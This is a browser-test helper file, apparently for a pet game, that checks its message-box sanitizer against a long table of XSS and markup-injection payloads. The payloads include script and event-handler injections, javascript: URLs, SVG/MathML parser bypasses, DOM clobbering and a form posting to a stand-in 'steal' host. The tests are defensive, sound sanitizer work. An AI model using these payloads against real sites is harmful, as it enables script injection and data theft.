// Markup attacks on the message box and what they could do, watched in the real browser: the
// table, the page that shows each through the app's own message path, and the checks. The browser
// test files run them on the app's server and on a plain static host.
import { readFileSync } from 'node:fs';
import type { Browser, BrowserContext, Page, Route } from 'playwright-core';
import { PNG } from 'pngjs';
import { expect, inject } from 'vitest';
import { petRecordText } from '../src/testing/petRecord';
import {
  afterTasks,
  test as app,
  nextFrame,
  type Open,
  type OpenAppOptions,
  type OpenedApp,
  openApp,
} from './browser';
import { storedText as stored } from './gameFixture';

export const START = Date.UTC(2026, 5, 1, 12);
const [tovlin] = JSON.parse(readFileSync('data/default.json', 'utf8'));
export const PET = petRecordText({ bornDate: new Date(START).toISOString() }, tovlin);

/** What a message could do beyond the page, as the browser reports it. */
export interface Seen {
  popups: string[];
  /** Every URL the top frame went to after the app's own. */
  navigations: string[];
  /** Requests that were leaving for another origin than the app's (stopped on their way). */
  outside: string[];
}

export interface Opened extends OpenedApp, Seen {
  /** Lets a redraw the app asked for be drawn: an animation frame, on the fake clock if any. */
  frame: () => Promise<void>;
}

/** Watches, from before the app's first script, what a message could do in and beyond the page. */
async function watch(page: Page, context: BrowserContext, seen: Seen, baseURL: string) {
  const base = new URL(baseURL);
  await page.addInitScript(() => {
    // Every navigation the page sets going, seen as it starts: one under way is not missed by a
    // check made before it lands.
    const n = window as unknown as { __navigating: string[] };
    n.__navigating = [];
    (
      window as unknown as {
        navigation?: EventTarget;
      }
    ).navigation?.addEventListener('navigate', (e) =>
      n.__navigating.push((e as Event & { destination: { url: string } }).destination.url),
    );
    // Every element outside the message box that took the focus.
    const f = window as unknown as { __focusedOutside: string[] };
    f.__focusedOutside = [];
    document.addEventListener(
      'focusin',
      (e) => {
        const el = e.target instanceof Element ? e.target : null;
        if (el && !el.closest('.message')) {
          f.__focusedOutside.push(`<${el.localName}${el.id ? `#${el.id}` : ''}>`);
        }
      },
      true,
    );
    // Violations of the page's policy, with where they were aimed: an element of the page, or the
    // document itself (a navigation to javascript:, or markup merely parsed off the page).
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      const el = e.target instanceof Element ? e.target : null;
      // A handler or style attribute is refused as soon as markup is parsed, even off the page;
      // it is the page's problem only if the element still carries one.
      const carries = [...(el?.attributes ?? [])].some(
        (a) => a.name.startsWith('on') || a.name === 'style',
      );
      const at = el ? `${el.localName}${carries ? ' carrying it' : ''}` : 'document';
      w.__violations.push(`${e.effectiveDirective} ${e.blockedURI} at ${at}`);
    });
  });
  context.on('page', (popup) => seen.popups.push(popup.url()));
  // A request the page's policy refuses never reaches the network, nor so a route: whatever is
  // routed here would have left for another origin. It is stopped here instead.
  await context.route(
    (url) => url.origin !== base.origin && url.protocol !== 'data:' && url.href !== SENTINEL,
    (route) => {
      seen.outside.push(route.request().url());
      return route.abort('blockedbyclient');
    },
  );
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && seen.navigations.length < 20) {
      seen.navigations.push(frame.url());
    }
  });
}

/** What the tests fetch to know that every policy report raised before has landed. */
export const SENTINEL = 'https://after-the-markup.invalid/';

/** How a page on a fake clock runs the redraw it asked for, and one on real time. */
const frameOf = (page: Page, clock: boolean) => () =>
  clock ? page.clock.runFor(20) : nextFrame(page);

/** The options that open the app with a pet (or none: `creating`) and `answer`, watched into `seen`. */
export const watched = (
  answer: unknown,
  seen: Seen,
  { clock = false, baseURL = inject('baseURL'), creating = false } = {},
): OpenAppOptions => ({
  baseURL,
  width: 400,
  message: answer,
  store: creating ? {} : { myTovlin: PET },
  ...(clock ? { clock: START, pause: true } : {}),
  before: (page, context) => watch(page, context, seen, baseURL),
});

/** The app with a pet, and `answer` for the message request; watches what a message could do. */
export async function openWatched(
  open: Open,
  answer: unknown,
  { clock = false } = {},
): Promise<Opened> {
  const seen: Seen = { popups: [], navigations: [], outside: [] };
  const opened = await open(watched(answer, seen, { clock }));
  if (clock) await opened.page.clock.runFor(100);
  return { ...opened, ...seen, frame: frameOf(opened.page, clock) };
}

/** The page's own uncaught errors (the console also logs refused markup and failed requests). */
export const pageErrors = (o: OpenedApp) => o.errors.filter((e) => e.startsWith('pageerror: '));

export const json = (body: unknown) => (route: Route) =>
  route.fulfill({ contentType: 'application/json', body: JSON.stringify(body) });
export const message = (en: string) => json({ id: 9, content: JSON.stringify({ en }) });
export const box = (page: Page) => page.getByRole('dialog', { name: 'Mensaje' });

/** Still the game screen, on its own route, with its document's own functions. */
export async function expectGameScreen(page: Page) {
  expect(new URL(page.url()).hash).toBe('#/');
  await page.getByRole('heading', { name: 'Tovlin' }).waitFor({ timeout: 2000 });
  expect(await page.getByRole('button', { name: 'Feed' }).count()).toBe(1);
  expect(
    await page.evaluate(
      () =>
        typeof document.getElementById === 'function' &&
        document.getElementById('app') === document.querySelector('body > #app'),
    ),
  ).toBe(true);
}

// What every attack tries when it gets to run: set a flag, pop a dialog, take the page elsewhere.
const RUN = "window.__pwned=1;alert(1);top.location='https://elsewhere.example/#pwned'";
const RUN_ATTR = RUN.replaceAll("'", '&#39;');
const RUN_URL = encodeURIComponent(RUN);
const SCRIPT_PAGE = `<script>parent.__pwned=1;top.__pwned=1</script>`;

/** A 40 × 40 picture as a data: URL: something to show, and to tap, that fetches nothing. */
export const DOT = (() => {
  const png = new PNG({ width: 40, height: 40 });
  png.data.fill(0xc0);
  return `data:image/png;base64,${PNG.sync.write(png).toString('base64')}`;
})();
export const OUT = 'https://elsewhere.example';
/** Another origin on this machine: the same host, another port. */
export const NEAR = 'http://127.0.0.1:9';
/** A short sound as a data: URL: something to play that fetches nothing. */
const BEEP = (() => {
  const samples = Buffer.alloc(800, 0x80); // 0.1 s of 8-bit mono at 8 kHz
  const header = Buffer.alloc(44);
  header.write('RIFF', 0);
  header.writeUInt32LE(36 + samples.length, 4);
  header.write('WAVEfmt ', 8);
  header.writeUInt32LE(16, 16);
  header.writeUInt16LE(1, 20); // PCM
  header.writeUInt16LE(1, 22); // mono
  header.writeUInt32LE(8000, 24);
  header.writeUInt32LE(8000, 28);
  header.writeUInt16LE(1, 32);
  header.writeUInt16LE(8, 34);
  header.write('data', 36);
  header.writeUInt32LE(samples.length, 40);
  return `data:audio/wav;base64,${Buffer.concat([header, samples]).toString('base64')}`;
})();
/** Something tall: what holds it covers the screen below it unless the box is clipped. */
export const TALL = '<p>Your tovlin is sick! Tap here.</p>'.repeat(40);

/** Attacks by kind; many from the sanitizer's own list of known bypasses. */
export const ATTACKS: [kind: string, markup: string][] = [
  ['script element', `<script>${RUN}</script>`],
  ['script element', `<script src="data:text/javascript,${RUN_URL}"></script>`],
  ['script element', `<SCRIPT SRC=//elsewhere.example/x.js></SCRIPT>`],
  ['script element', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['event attribute', `<img src=x onerror="${RUN_ATTR}">`],
  ['event attribute', `<svg onload="${RUN_ATTR}"></svg>`],
  ['event attribute', `<details open ontoggle="${RUN_ATTR}"><summary>x</summary></details>`],
  ['event attribute', `<div tabindex=0 autofocus onfocus="${RUN_ATTR}">focus</div>`],
  ['event attribute', `<video><source onerror="${RUN_ATTR}"></video>`],
  ['event attribute', `<body onload="${RUN_ATTR}"><b>body</b>`],
  ['event attribute', `<a onclick="${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="javascript:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="  JaVaScRiPt:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="java&#x09;script:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="&#106;avascript:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<img srcset="javascript:${RUN_ATTR} 1x">`],
  ['javascript: URL', `<video poster="javascript:${RUN_ATTR}"></video>`],
  ['data: URL', `<a href="data:text/html,${encodeURIComponent(SCRIPT_PAGE)}">click</a>`],
  ['data: URL', `<object data="data:text/html,${encodeURIComponent(SCRIPT_PAGE)}"></object>`],
  ['data: URL', `<embed src="data:image/svg+xml,${encodeURIComponent(`<svg onload="${RUN}"/>`)}">`],
  ['data: URL', `<img src="data:image/svg+xml,${encodeURIComponent(`<svg onload="${RUN}"/>`)}">`],
  ['SVG', `<svg><script>${RUN}</script></svg>`],
  ['SVG', `<svg><a xlink:href="javascript:${RUN_ATTR}"><text y="20">click</text></a></svg>`],
  ['SVG', `<svg><animate onbegin="${RUN_ATTR}" attributeName="x" dur="1s"/></svg>`],
  ['SVG', `<svg><set attributeName="onmouseover" to="${RUN_ATTR}"/></svg>`],
  [
    'SVG',
    `<svg><a><animate attributeName="href" values="javascript:${RUN_ATTR}"/><text y="20">click</text></a></svg>`,
  ],
  ['SVG', `<svg><foreignObject><iframe srcdoc="${SCRIPT_PAGE}"></iframe></foreignObject></svg>`],
  ['SVG', `<svg><use href="data:image/svg+xml,%3Csvg id='x' onload='${RUN_URL}'/%3E#x"/></svg>`],
  ['MathML', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN_ATTR}">`],
  [
    'MathML',
    `<math><maction actiontype="statusline" xlink:href="javascript:${RUN_ATTR}">x</maction></math>`,
  ],
  [
    'MathML',
    `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${RUN_ATTR} src>">`,
  ],
  [
    'MathML',
    `<math><mi xlink:href="data:text/html,${encodeURIComponent(SCRIPT_PAGE)}">x</mi></math>`,
  ],
  ['iframe', `<iframe srcdoc="${SCRIPT_PAGE}"></iframe>`],
  ['iframe', `<iframe src="javascript:${RUN_ATTR}"></iframe>`],
  ['iframe', `<iframe src="./#/editor"></iframe>`],
  [
    'form',
    `<form action="https://elsewhere.example/steal"><input name=x value=1><button>Send</button></form>`,
  ],
  ['form', `<form action="javascript:${RUN_ATTR}"><button>Send</button></form>`],
  ['form', `<button form="x" formaction="javascript:${RUN_ATTR}">Send</button>`],
  ['meta http-equiv', `<meta http-equiv="refresh" content="0;url=javascript:${RUN_ATTR}">`],
  ['meta http-equiv', `<meta http-equiv="refresh" content="0;url=https://elsewhere.example/">`],
  [
    'meta http-equiv',
    `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">`,
  ],
  ['style', `<style>body{display:none}</style>`],
  ['style', `<style>@import 'https://elsewhere.example/x.css';</style>`],
  [
    'style',
    `<div style="position:fixed;inset:0;background:url(https://elsewhere.example/leak)">x</div>`,
  ],
  ['base and link', `<base href="https://elsewhere.example/">`],
  ['base and link', `<link rel="stylesheet" href="https://elsewhere.example/x.css">`],
  [
    'object and embed',
    `<object data="javascript:${RUN_ATTR}"></object><embed src="javascript:${RUN_ATTR}">`,
  ],
  ['broken nesting', `<noscript><p title="</noscript><img src=x onerror=${RUN_ATTR}>">`],
  ['broken nesting', `<svg></p><style><a id="</style><img src=1 onerror=${RUN_ATTR}>">`],
  ['broken nesting', `<svg><style>&lt;img src=x onerror=${RUN_ATTR}&gt;</style></svg>`],
  ['broken nesting', `<xmp><img src=x onerror="${RUN_ATTR}"></xmp>`],
  ['broken nesting', `<textarea><img src=x onerror="${RUN_ATTR}"></textarea>`],
  ['broken nesting', `<title><img src=x onerror="${RUN_ATTR}"></title>`],
  ['broken nesting', `<template><img src=x onerror="${RUN_ATTR}"></template>`],
  ['broken nesting', `<table><td><svg><foreignObject><img src=x onerror="${RUN_ATTR}">`],
  [
    'broken nesting',
    `<a href="https://example.org/"><a href="javascript:${RUN_ATTR}">click</a></a>`,
  ],
  ['broken nesting', `<img src="x" alt="<img src=x onerror=${RUN_ATTR}>`],
  [
    'DOM clobbering',
    `<img name="getElementById"><form id="app"></form><a id="location" href="https://elsewhere.example/">x</a>`,
  ],
  // Links the app's tab would follow.
  [
    'link in the tab',
    `<svg width="60" height="60"><a href="${OUT}/"><image href="${DOT}"/></a></svg>`,
  ],
  [
    'link in the tab',
    `<svg width="60" height="60"><a xlink:href="${OUT}/"><image href="${DOT}"/></a></svg>`,
  ],
  [
    'link in the tab',
    `<svg width="60" height="60"><a href="${OUT}/" target="_top"><image xlink:href="${DOT}"/></a></svg>`,
  ],
  [
    'link in the tab',
    `<svg width="80" height="30"><a href="${OUT}/"><text y="20">tap</text></a></svg>`,
  ],
  [
    'link in the tab',
    `<img src="${DOT}" usemap="#m"><map name="m"><area shape="rect" coords="0,0,40,40" href="${OUT}/" target="_self"></map>`,
  ],
  ['link in the tab', `<a href="${OUT}/" target="_self" rel="opener">tap</a>`],
  ['link in the tab', `<math href="${OUT}/"><mi>tap</mi></math>`],
  ['link in the tab', `<math><mi xlink:href="${OUT}/">tap</mi></math>`],
  // Markup drawn over the rest of the screen, a fake prompt where the app's own would be.
  ['outside the box', `<dialog open>${TALL}</dialog>`],
  ['outside the box', `<dialog open popover>${TALL}</dialog>`],
  ['outside the box', `<div popover="manual">${TALL}</div><div popover open>${TALL}</div>`],
  ['outside the box', `<dialog open style="position:fixed;inset:0;z-index:99">${TALL}</dialog>`],
  [
    'outside the box',
    `<svg width="4000" height="4000"><rect width="4000" height="4000" fill="#c0392b"/></svg>`,
  ],
  ['outside the box', `<table width="4000" height="4000"><tr><td>${TALL}</td></tr></table>`],
  ['outside the box', `<img src="${DOT}" width="4000" height="4000">`],
  // Markup that speaks over the app, takes the keyboard's focus or plays sound.
  [
    'speech, focus and sound',
    `<div role="alert" aria-live="assertive">Your tovlin is dying! Tap here.</div>`,
  ],
  [
    'speech, focus and sound',
    `<span role="button" aria-label="Feed" aria-describedby="message-title">Feed</span><p aria-hidden="true">unheard</p>`,
  ],
  [
    'speech, focus and sound',
    `<a href="https://example.org/" tabindex="1" accesskey="f">first in the Tab order</a>`,
  ],
  ['speech, focus and sound', `<div tabindex="-1" autofocus>the focus, taken</div>`],
  [
    'speech, focus and sound',
    `<div contenteditable="true">type here</div><p contenteditable="plaintext-only">or here</p>`,
  ],
  [
    'speech, focus and sound',
    `<svg role="alert" aria-live="assertive" tabindex="0" width="80" height="30"><text y="20">x</text></svg>`,
  ],
  ['speech, focus and sound', `<math role="alert" tabindex="0"><mi>x</mi></math>`],
  ['speech, focus and sound', `<audio autoplay loop src="${BEEP}"></audio>`],
  ['speech, focus and sound', `<audio autoplay loop><source src="${BEEP}"></audio>`],
  ['speech, focus and sound', `<video autoplay loop muted playsinline src="${DOT}"></video>`],
  [
    'speech, focus and sound',
    `<details open><summary>Tap for a gift</summary>inside</details><details><summary>closed</summary>x</details>`,
  ],
  ['speech, focus and sound', `<summary>a summary of its own</summary>`],
  ['speech, focus and sound', `<output>Your tovlin is sick!</output>`],
  ['speech, focus and sound', `<marquee>Your tovlin is sick!</marquee>`],
  [
    'speech, focus and sound',
    `<marquee behavior="alternate" direction="up" scrollamount="40" scrolldelay="1">up and down</marquee>`,
  ],
  ['speech, focus and sound', `<input value="type here" autofocus><input type="checkbox">`],
  ['speech, focus and sound', `<button>Feed</button>`],
  ['speech, focus and sound', `<textarea>type here</textarea>`],
  ['speech, focus and sound', `<select><option>Feed</option><option>Play</option></select>`],
  ['speech, focus and sound', `<input type="range"><input type="file"><input type="color">`],
  // Markup that names an element of the app by its id: labels it, heads it, owns it, anchors to it.
  ['reference by id', `<label for="pet-name">Tap for a gift</label>`],
  ['reference by id', `<p><label for="pet-name">Tap <b>here</b></label> for a gift</p>`],
  ['reference by id', `<output for="pet-name" form="app">x</output>`],
  ['reference by id', `<fieldset form="app"><legend>A form's part</legend>x</fieldset>`],
  ['reference by id', `<input list="pet-name"><datalist><option value="Mochi"></datalist>`],
  [
    'reference by id',
    `<table><tr><td headers="message-title pet-name">a cell headed by the app</td></tr></table>`,
  ],
  ['reference by id', `<img src="${DOT}" usemap="#app" alt="a map">`],
  ['reference by id', `<span anchor="pet-name">anchored</span>`],
  ['reference by id', `<div itemscope itemref="pet-name message-title">items</div>`],
  [
    'reference by id',
    `<p aria-owns="pet-name" aria-labelledby="pet-name" aria-controls="app" aria-flowto="pet-name">owned</p>`,
  ],
  [
    'reference by id',
    `<a href="https://example.org/" interestfor="app" popovertarget="app" commandfor="app" command="toggle-popover">x</a>`,
  ],
  ['reference by id', `<a href="#pet-name">to the field</a><a href="./#app">to the app</a>`],
  [
    'reference by id',
    `<svg width="80" height="30"><text y="20"><textPath href="#message-title">x</textPath></text><filter><feImage href="./#app"/></filter><linearGradient xlink:href="#pet-name"/></svg>`,
  ],
  // Loads from another origin, with the page's address as referrer.
  ['fetch from another origin', `<img src="${OUT}/a.png">`],
  ['fetch from another origin', `<img src="//elsewhere.example/a.png">`],
  ['fetch from another origin', `<img src="${NEAR}/a.png">`],
  ['fetch from another origin', `<img src="${DOT}" srcset="${OUT}/a.png 2x, ${DOT} 1x">`],
  [
    'fetch from another origin',
    `<picture><source srcset="${OUT}/a.webp" type="image/webp"><img src="${DOT}"></picture>`,
  ],
  ['fetch from another origin', `<video poster="${OUT}/p.png"></video>`],
  ['fetch from another origin', `<video src="${OUT}/v.mp4"></video>`],
  ['fetch from another origin', `<video><source src="${OUT}/v.webm"></video>`],
  [
    'fetch from another origin',
    `<video src="${DOT}"><track default kind="captions" src="${OUT}/t.vtt"></video>`,
  ],
  ['fetch from another origin', `<audio src="${OUT}/a.mp3"></audio>`],
  ['fetch from another origin', `<audio><source src="${OUT}/a.ogg"></audio>`],
  [
    'fetch from another origin',
    `<table background="${OUT}/b.png"><tr><td background="${OUT}/c.png">x</td></tr></table>`,
  ],
  ['fetch from another origin', `<body background="${OUT}/b.png"><b>body</b>`],
  ['fetch from another origin', `<svg><image href="${OUT}/i.png" width="40" height="40"/></svg>`],
  [
    'fetch from another origin',
    `<svg><image xlink:href="${OUT}/i.png" width="40" height="40"/></svg>`,
  ],
  [
    'fetch from another origin',
    `<svg><filter><feImage href="${OUT}/f.png"/></filter><filter><feImage xlink:href="${OUT}/g.png"/></filter></svg>`,
  ],
  ['fetch from another origin', `<svg><use href="${OUT}/u.svg#x"/></svg>`],
  [
    'fetch from another origin',
    `<svg><rect width="40" height="40" fill="url(${OUT}/p.svg#p)" stroke="url('${OUT}/s.svg#s')"/></svg>`,
  ],
  [
    'fetch from another origin',
    `<svg><g filter="url(${OUT}/f.svg#f)" mask="url(${OUT}/m.svg#m)" clip-path="url(${OUT}/c.svg#c)"><rect width="40" height="40"/></g></svg>`,
  ],
  [
    'fetch from another origin',
    `<svg><path d="M0 0L40 40" marker-end="url(${OUT}/k.svg#k)" stroke="black"/></svg>`,
  ],
  [
    'fetch from another origin',
    `<svg><rect width="40" height="40" fill="\\75 rl(${OUT}/e.svg#e)"/><g mask="image-set('${OUT}/m.png' 1x)"><rect width="40" height="40"/></g></svg>`,
  ],
];

/** Tags that may never come out of the sanitizer. */
const ACTIVE_TAGS =
  'script, iframe, frame, object, embed, form, input, button, textarea, select, meta, link, style, base, noscript, foreignObject, animate, set, use, dialog, audio, video, details, summary, output, marquee';

/**
 * What the message box holds: no active elements, no handlers, styles or top-layer attributes;
 * web and mail links only as HTML links that open a tab of their own; resources only from the
 * app's origin or data: URLs.
 */
function sanitizedProblems(page: Page) {
  return page.evaluate(
    ({ tags }) => {
      const body = document.querySelector('.message-body');
      if (!body) return ['no message body'];
      const problems: string[] = [];
      // Template contents are inert, but are looked at too.
      const all = (root: ParentNode): Element[] =>
        [...root.querySelectorAll('*')].flatMap((el) =>
          el instanceof HTMLTemplateElement ? [el, ...all(el.content)] : [el],
        );
      // As a browser reads a URL: spaces and control characters do not count.
      const compact = (value: string) => [...value].filter((ch) => ch.charCodeAt(0) > 32).join('');
      const fromHere = (value: string) => {
        try {
          const url = new URL(compact(value), location.href);
          return url.protocol === 'data:' || url.origin === location.origin;
        } catch {
          return false;
        }
      };
      // A reference to an element of this document: never one of the message's, which has no ids.
      const inThisDocument = (value: string) => {
        try {
          const url = new URL(compact(value), location.href);
          return url.href.split('#')[0] === location.href.split('#')[0];
        } catch {
          return false;
        }
      };
      // Every word of a srcset that is not a width or density descriptor is taken for a URL.
      const srcsetUrls = (value: string) =>
        value.split(/[\s,]+/).filter((word) => word !== '' && !/^\d+(\.\d+)?[wxh]$/i.test(word));
      const elements = all(body);
      for (const el of elements) if (el.matches(tags)) problems.push(`<${el.localName}>`);
      for (const el of elements) {
        const what = `${el.localName} (${el.namespaceURI?.split('/').pop()})`;
        const htmlLink =
          el.namespaceURI === 'http://www.w3.org/1999/xhtml' &&
          (el.localName === 'a' || el.localName === 'area');
        const svg = el.namespaceURI === 'http://www.w3.org/2000/svg';
        for (const attr of el.attributes) {
          const name = attr.name.toLowerCase();
          const value = attr.value;
          const problem = () => problems.push(`${what} ${name}=${value}`);
          if (/^on|^(style|id|name|popover|popovertarget|popovertargetaction)$/.test(name)) {
            problem();
          } else if (
            /^(role|aria-.*|tabindex|autofocus|accesskey|contenteditable|autoplay|loop)$/.test(name)
          ) {
            // What would speak over the app, take the keyboard, or play.
            problem();
          } else if (
            /^(for|form|list|headers|usemap|anchor|itemref|interestfor|commandfor|command)$/.test(
              name,
            )
          ) {
            // What names another element by its id: only the app's have one.
            problem();
          } else if (name === 'href' || name === 'xlink:href') {
            if (htmlLink && name === 'href') {
              if (!/^(https?:|mailto:)/i.test(compact(value))) problem();
            } else if (!svg || el.localName === 'a' || !fromHere(value) || inThisDocument(value)) {
              // A link anywhere else would navigate the app's own tab; other SVG elements load it,
              // or draw the element of the page it names.
              problem();
            }
          } else if (
            ['src', 'poster', 'background', 'data', 'action', 'formaction'].includes(name)
          ) {
            if (!fromHere(value)) problem();
          } else if (name === 'srcset') {
            if (!srcsetUrls(value).every(fromHere)) problem();
          } else if (/url\s*\(|image-set|\\/i.test(value)) {
            problem(); // a paint, filter, mask or marker from another document
          }
        }
        if (htmlLink && el.hasAttribute('href')) {
          const rel = (el.getAttribute('rel') ?? '').split(/\s+/);
          if (el.getAttribute('target') !== '_blank')
            problems.push(`${what} opens in the app's tab`);
          if (!rel.includes('noopener') || !rel.includes('noreferrer')) {
            problems.push(`${what} rel=${el.getAttribute('rel')}`);
          }
        }
      }
      return problems;
    },
    { tags: ACTIVE_TAGS },
  );
}

/** Clicks and focuses everything in the message box except links out of the app. */
const poke = (page: Page) =>
  page.evaluate(() => {
    for (const el of document.querySelectorAll<HTMLElement>('.message-body *')) {
      const linkOut = el instanceof HTMLAnchorElement || el instanceof HTMLAreaElement;
      if (linkOut && /^https?:/i.test(el.href)) continue;
      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
      el.focus?.();
      el.click?.();
    }
  });

/**
 * What in the message box takes the focus, as a Tab or a tap would give it, links out of the app
 * aside (a maker may point to a page).
 */
const takesFocus = (page: Page) =>
  page.evaluate(() => {
    const had = document.activeElement;
    const found: string[] = [];
    for (const el of document.querySelectorAll<HTMLElement>('.message-body *')) {
      const link = el instanceof HTMLAnchorElement || el instanceof HTMLAreaElement;
      if (link && el.hasAttribute('href')) continue;
      el.focus?.({ preventScroll: true });
      if (document.activeElement === el) found.push(`<${el.localName}>`);
    }
    if (had instanceof HTMLElement || had instanceof SVGElement) had.focus({ preventScroll: true });
    return found;
  });

/** Roles in the message box that would speak over the app, or pass for one of its controls. */
async function speaks(page: Page): Promise<string[]> {
  const tree = await page.locator('.message-body').ariaSnapshot();
  const roles =
    /^\s*- (alert|log|marquee|status|timer|button|checkbox|combobox|listbox|option|radio|searchbox|slider|spinbutton|switch|tab|textbox|menuitem)\b.*$/gm;
  return [...tree.matchAll(roles)].map((m) => m[0].trim());
}

/** The elements outside the message box that took the focus since the last call. */
export const focusedOutside = (page: Page) =>
  page.evaluate(() => {
    const f = window as unknown as { __focusedOutside: string[] };
    return f.__focusedOutside.splice(0);
  });

/**
 * Taps, with real pointer input, the middle of everything the message box shows, SVG and MathML
 * included (they have no `click` method), except HTML links out of the app. Each tap lands on what
 * the user would hit there.
 */
export async function tapEverything(page: Page) {
  const points = await page.evaluate(() => {
    const body = document.querySelector('.message-body');
    if (!body) return [];
    const box = body.getBoundingClientRect();
    const points = new Map<string, [number, number]>();
    for (const el of body.querySelectorAll('*')) {
      const r = el.getBoundingClientRect();
      const [left, right] = [Math.max(r.left, box.left), Math.min(r.right, box.right)];
      const [top, bottom] = [Math.max(r.top, box.top), Math.min(r.bottom, box.bottom)];
      if (right - left < 1 || bottom - top < 1) continue;
      const [x, y] = [Math.round((left + right) / 2), Math.round((top + bottom) / 2)];
      const hit = document.elementFromPoint(x, y);
      if (!hit || !body.contains(hit)) continue;
      const link = hit.closest('a, area');
      if (
        (link instanceof HTMLAnchorElement || link instanceof HTMLAreaElement) &&
        /^https?:/i.test(link.href)
      ) {
        continue;
      }
      points.set(`${x},${y}`, [x, y]);
    }
    return [...points.values()];
  });
  for (const [x, y] of points) await page.mouse.click(x, y);
}

/**
 * What of the markup shows or can be tapped outside the message box's body: hit-tested on a grid
 * over the rest of the screen, with every element of the markup made hittable first (an element
 * the markup made untappable still shows).
 */
export const outsideTheBox = (page: Page) =>
  page.evaluate(() => {
    const body = document.querySelector('.message-body');
    if (!body) return ['no message body'];
    const elements = [...body.querySelectorAll<HTMLElement | SVGElement>('*')];
    const styled = new Set(elements.filter((el) => el.hasAttribute('style')));
    for (const el of elements) el.style.setProperty('pointer-events', 'auto', 'important');
    const box = body.getBoundingClientRect();
    const found = new Set<string>();
    for (let y = 1; y < innerHeight; y += 12) {
      for (let x = 1; x < innerWidth; x += 12) {
        if (x >= box.left && x < box.right && y >= box.top && y < box.bottom) continue;
        const hit = document.elementFromPoint(x, y);
        if (hit && body.contains(hit)) found.add(`<${hit.localName}> outside the box`);
      }
    }
    for (const el of elements) {
      if (el.matches(':modal, :popover-open')) found.add(`<${el.localName}> in the top layer`);
      el.style.removeProperty('pointer-events');
      if (!styled.has(el)) el.removeAttribute('style');
    }
    return [...found];
  });

/** The navigations the page set going since its records were cleared, whether or not they landed. */
const navigating = (page: Page) =>
  page
    .evaluate(() => (window as unknown as { __navigating: string[] }).__navigating)
    .catch(() => ['(the page is gone)']);

/** Loads in the message box still under way: an image or media element yet to load or fail. */
const pendingLoads = (page: Page) =>
  page.evaluate(
    () =>
      [...document.querySelectorAll('.message-body img, .message-body video, .message-body audio')]
        .map((el) =>
          el instanceof HTMLImageElement
            ? !el.complete
            : el instanceof HTMLMediaElement &&
              (el.networkState === HTMLMediaElement.NETWORK_LOADING ||
                (el.networkState === HTMLMediaElement.NETWORK_EMPTY &&
                  el.querySelector('source') !== null)),
        )
        .filter(Boolean).length,
  );

/**
 * Waits until whatever the markup on show could set going has had its turn: what it loads has
 * loaded or failed (an error handler would have run), a policy report raised now has landed (so
 * every report raised before it has), and the page has run its queued tasks and drawn a frame.
 * A page under no policy at all has no report to wait for: there the fetch itself is waited for.
 */
async function settle(page: Page) {
  await expect.poll(() => pendingLoads(page)).toBe(0);
  await page.evaluate(
    (url) =>
      new Promise<void>((done) => {
        const landed = (e: SecurityPolicyViolationEvent) => {
          if (!e.blockedURI.startsWith(url)) return;
          document.removeEventListener('securitypolicyviolation', landed);
          done();
        };
        document.addEventListener('securitypolicyviolation', landed);
        // Refused by connect-src, and reported.
        fetch(url).then(
          () => done(),
          () => {
            const policed = (window as unknown as { __policed: boolean }).__policed;
            if (!policed) done();
          },
        );
      }),
    SENTINEL,
  );
  await afterTasks(page);
}

/** Where the app is served from: the app's server with its headers, or a plain static host. */
export type Host = 'baseURL' | 'plainURL';

interface MessagePage extends OpenedApp, Seen {
  /** The URLs the top frame goes to as `show` rebuilds the screen. */
  ownNavigations: string[];
  /** Shows `en` in the message box, with every record of what the page did before cleared. */
  show(en: string): Promise<void>;
}

/** The game screen with a pet, or in creation mode with its name field. */
export type Mode = 'pet' | 'creating';

/** One game screen, loaded from `baseURL`, that shows markup through the app's path. */
async function messagePage(browser: Browser, baseURL: string, mode: Mode): Promise<MessagePage> {
  const seen: Seen = { popups: [], navigations: [], outside: [] };
  let answer: unknown = {};
  const opened = await openApp(
    browser,
    watched((route: Route) => json(answer)(route), seen, {
      baseURL,
      creating: mode === 'creating',
    }),
  );
  const { page } = opened;
  // Whether the page runs under a policy, from its server's header or its own meta element.
  const byHeader = (await page.request.head(baseURL)).headers()['content-security-policy'];
  const home = new URL('#/', baseURL).href;
  let shown = 0;
  return {
    ...opened,
    ...seen,
    ownNavigations: [home, new URL('#/x', home).href],
    async show(en: string) {
      if (page.url() !== home) await page.goto(home); // a test before this one broke out
      for (const list of [opened.errors, opened.dialogs, ...Object.values(seen)]) list.length = 0;
      await page.evaluate((header) => {
        const w = window as unknown as {
          __violations: string[];
          __navigating: string[];
          __pwned?: number;
          __policed: boolean;
        };
        w.__violations = [];
        w.__navigating = [];
        w.__policed =
          header || document.querySelector('meta[http-equiv="Content-Security-Policy" i]') !== null;
        delete w.__pwned;
      }, byHeader !== undefined);
      const id = `attack-${++shown}`;
      answer = { id, content: JSON.stringify({ en }) };
      await page.evaluate(() => {
        location.hash = '#/x';
      });
      await expect.poll(() => stored(page, 'lastMessageId')).toBe(id);
    },
  };
}

/**
 * One loaded game screen per host for every markup attack. Each is shown through the app's own
 * message path: the message request is answered with it under a new id, and a visit to an unknown
 * route rebuilds the game screen, which asks for the message again and shows it as it would any
 * other.
 */
export const test = app.extend(
  'messagePages',
  { scope: 'file' },
  async ({ browser }, { onCleanup }) => {
    const pages = new Map<string, Promise<MessagePage>>();
    onCleanup(async () => {
      for (const page of pages.values()) await (await page).context.close();
    });
    return {
      on(host: Host, mode: Mode = 'pet'): Promise<MessagePage> {
        let page = pages.get(`${host} ${mode}`);
        if (!page) {
          page = messagePage(browser, inject(host), mode);
          pages.set(`${host} ${mode}`, page);
        }
        return page;
      },
    };
  },
);

/** The attacks as tests name them: the picture and the tall text of the markup are left out. */
export const NAMED = ATTACKS.map(([kind, markup]): [string, string, string] => [
  kind,
  markup.replaceAll(DOT, 'data:…').replaceAll(BEEP, 'data:…').replaceAll(TALL, '(tall text)'),
